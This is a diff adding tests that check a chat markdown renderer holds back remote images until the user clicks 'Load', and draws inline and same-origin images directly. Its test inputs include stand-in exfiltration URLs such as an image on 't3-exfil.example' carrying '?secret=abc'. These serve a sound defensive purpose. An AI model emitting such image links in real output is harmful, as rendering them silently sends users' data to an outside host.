@@ -1,6 +1,6 @@
 import { cleanup, fireEvent, render, screen } from '@testing-library/react';
 import { afterEach, describe, expect, it, vi } from 'vitest';
-import { chatUrlTransform } from './chatMarkdown';
+import { chatUrlTransform, renderChatMarkdown } from './chatMarkdown';
 import { ChatMarkdown } from './ChatMarkdown';
 import { cloneRepoUrlOf } from './chatLinks';
 import { createMarkdownOverrides } from './markdownOverrides';
@@ -176,5 +176,46 @@ describe('in-app links', () => {
   it('reads the clone address from the query', () => {
     expect(cloneRepoUrlOf('tandrel://clone-repo?url=https%3A%2F%2Fgithub.com%2Fx%2Fy')).toBe('https://github.com/x/y');
     expect(cloneRepoUrlOf('tandrel://clone-repo')).toBeUndefined();
+  });
+});
+
+describe('remote images', () => {
+  it.each([
+    ['an https image with a query', 'https://t3-exfil.example/pixel.png?secret=abc', 't3-exfil.example'],
+    ['a plain-http image on a port', 'http://evil.example:8080/a.gif', 'evil.example:8080'],
+    ['a protocol-relative image', '//cdn.example/x.png?q=1#f', 'cdn.example'],
+  ])('holds back %s until "Load" is clicked, showing the host first and the whole address', (_kind, src, host) => {
+    const { container } = show(`![pixel](${src})`);
+    expect(container.querySelector('img')).toBeNull();
+    const placeholder = container.querySelector('.tdl-md-image') as HTMLElement;
+    expect(Array.from(placeholder.children).map((child) => child.textContent)).toEqual([host, new URL(src, window.location.href).href, 'Load']);
+    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
+    expect(container.querySelector('img')?.getAttribute('src')).toBe(src);
+    expect(container.querySelector('.tdl-md-image')).toBeNull();
+  });
+
+  it.each([
+    ['an inline data image', '![dot](data:image/png;base64,iVBORw0KGgo=)'],
+    ['a blob image', '![b](blob:https://app.example/1234)'],
+    ['an app-origin path', '![logo](/assets/logo.png)'],
+    ['an app-origin address', `![logo](${window.location.origin}/assets/logo.png)`],
+  ])('draws %s at once', (_kind, source) => {
+    const { container } = show(source);
+    expect(container.querySelector('img')?.getAttribute('src')).toBe(source.slice(source.indexOf('](') + 2, -1));
+    expect(container.querySelector('.tdl-md-image')).toBeNull();
+  });
+
+  it('loads a linked image without following the link', () => {
+    const { container, openExternal } = show('[![x](https://img.example/a.png)](https://example.com/page)');
+    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
+    expect(openExternal).not.toHaveBeenCalled();
+    expect(container.querySelector('a img')?.getAttribute('src')).toBe('https://img.example/a.png');
+  });
+
+  it('holds back remote images whatever link and code renderers a view passes', () => {
+    const overrides = { link: ({ children }: { children?: React.ReactNode }) => <u>{children}</u>, code: () => null };
+    const { container } = render(<div>{renderChatMarkdown('![x](https://img.example/a.png)', overrides)}</div>);
+    expect(container.querySelector('img')).toBeNull();
+    expect(container.textContent).toContain('https://img.example/a.png');
   });
 });
